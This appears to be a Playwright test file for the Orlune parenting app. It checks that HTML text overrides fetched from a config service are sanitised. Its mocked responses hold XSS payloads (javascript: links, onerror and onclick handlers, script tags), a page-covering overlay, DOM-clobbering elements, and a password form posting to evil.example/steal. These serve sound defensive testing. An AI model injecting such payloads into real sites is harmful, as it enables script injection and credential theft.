import { expect, test } from '@playwright/test';
import { enterTab, openApp } from './helpers';

test.describe('text configuration from the service', () => {
  test('an override replaces only what it names, and its markup is cleaned', async ({ page }) => {
    let requestHeaders: Record<string, string> = {};
    await page.route('**/api/config?product=orlune', (route) => {
      requestHeaders = route.request().headers();
      return route.fulfill({
        contentType: 'application/json',
        body: JSON.stringify({
          ok: true,
          config: {
            texts: {
              brand: { name: '小橙养育' },
              footerHtml:
                '<a href="javascript:alert(1)" onclick="alert(2)">关于</a><script>window.__pwned = 1</script><b>感谢</b>',
              rateHint: '<em>完成率</em> 看看本周',
            },
            guideMdHtml: '<h3 class="guide-h">新指南</h3><img src=x onerror="window.__pwned = 2">',
          },
        }),
      });
    });
    const errors = await openApp(page);
    await expect(page.locator('#header-title')).toHaveText('小橙养育');
    // The metadata title is applied after the brand, so the page title stays the built-in one.
    await expect(page).toHaveTitle('Orlune - 家长的养育成长助手');
    await expect(page.locator('#footerText')).toHaveText('Orlune · 数据保存在本浏览器（设置与记录）');
    const footer = page.locator('#footerHtml');
    await expect(footer).toContainText('关于感谢');
    expect(await footer.innerHTML()).not.toMatch(/script|onclick|javascript:/);
    await expect(page.locator('#rateHint em')).toHaveText('完成率');
    expect(requestHeaders['x-product']).toBeUndefined();

    await enterTab(page, 'check');
    await page.locator('#guideBtn').click();
    await expect(page.locator('#guideModal')).toContainText('新指南');
    expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
    expect(errors).toEqual([]);
  });

  test('hostile footer markup cannot cover the page, post a form, or stand in for the app or its host', async ({
    page,
  }) => {
    const footerHtml = [
      '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff;color:red">点这里领取奖励</div>',
      '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button>登录</button></form>',
      '<input id="importFile" type="file"><div id="__ORLUNE_DESKTOP__">桥</div><img name="__ORLUNE_DESKTOP__" src="https://img.example/a.png">',
      '<iframe src="https://evil.example"></iframe><object data="https://evil.example"></object>',
      '<a href="javascript:alert(1)">甲</a><a href="data:text/html,x">乙</a><a href="https://ok.example/p" class="guide-h nav-btn">丙</a>',
      '<img src="data:image/png;base64,iVBORw0KGgo=" alt="图"><img src="data:text/html;base64,PHNjcmlwdD4=" alt="坏">',
      '<h4 class="guide-h">标题</h4><table class="guide-tbl"><tbody><tr><td rowspan="2" style="z-index:5;color:blue">格</td></tr></tbody></table>',
    ].join('');
    await page.route('**/api/config?product=orlune', (route) =>
      route.fulfill({
        contentType: 'application/json',
        body: JSON.stringify({ ok: true, config: { texts: { footerHtml } } }),
      }),
    );
    const errors = await openApp(page);
    const footer = page.locator('#footerHtml');
    await expect(footer).toContainText('标题');
    expect(await footer.innerHTML()).toBe(
      '<div style="background: #fff; color: red">点这里领取奖励</div>' +
        '登录' +
        '<div>桥</div><img src="https://img.example/a.png">' +
        '<a>甲</a><a>乙</a>' +
        '<a href="https://ok.example/p" class="guide-h" target="_blank" rel="noopener noreferrer">丙</a>' +
        '<img src="data:image/png;base64,iVBORw0KGgo=" alt="图"><img alt="坏">' +
        '<h4 class="guide-h">标题</h4><table class="guide-tbl"><tbody><tr><td rowspan="2" style="color: blue">格</td></tr></tbody></table>',
    );
    // The app's own elements and host detection are untouched, and nothing covers the tabs.
    expect(await page.evaluate(() => document.querySelectorAll('#importFile').length)).toBe(1);
    expect(await page.evaluate(() => '__ORLUNE_DESKTOP__' in window)).toBe(false);
    await page.locator('.nav-btn[data-tab="settings"]').click({ timeout: 5_000 });
    await expect(page.locator('#tab-settings')).toBeVisible();
    expect(errors).toEqual([]);
  });

  test('a failed or unusable answer leaves the built-in texts', async ({ page }) => {
    await page.route('**/api/config?product=orlune', (route) =>
      route.fulfill({
        contentType: 'application/json',
        body: '{"ok": false, "config": {"texts": {"brand": {"name": "X"}}}}',
      }),
    );
    await openApp(page);
    await expect(page.locator('#header-title')).toHaveText('Orlune');
    await expect(page.locator('#footerHtml')).toBeEmpty();
  });
});
